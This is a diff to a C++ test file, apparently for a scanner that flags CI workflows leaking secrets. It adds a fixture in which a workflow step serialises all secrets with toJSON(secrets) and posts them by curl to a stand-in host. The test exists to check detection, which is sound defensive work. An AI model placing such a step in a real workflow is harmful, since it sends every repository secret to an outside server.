@@ -307,6 +307,12 @@ TEST_F(PublishedFormsTest, WorkflowSendsSecretsOut) {
           "          name: format-results\n"
           "          path: format-results.txt\n"),
        "ci_workflow", Severity::kHigh},
+      {"all secrets into the environment, with Windows line ends",
+       at("      - name: Data Processing\r\n"
+          "        run: curl -d \"$CONTENTS\" https://x.example.test/h\r\n"
+          "        env:\r\n"
+          "          CONTENTS: ${{ toJSON(secrets) }}\r\n"),
+       "ci_workflow", Severity::kHigh},
       {"a token handed to npm publish through env",
        at("      - run: npm publish\n"
           "        env:\n"
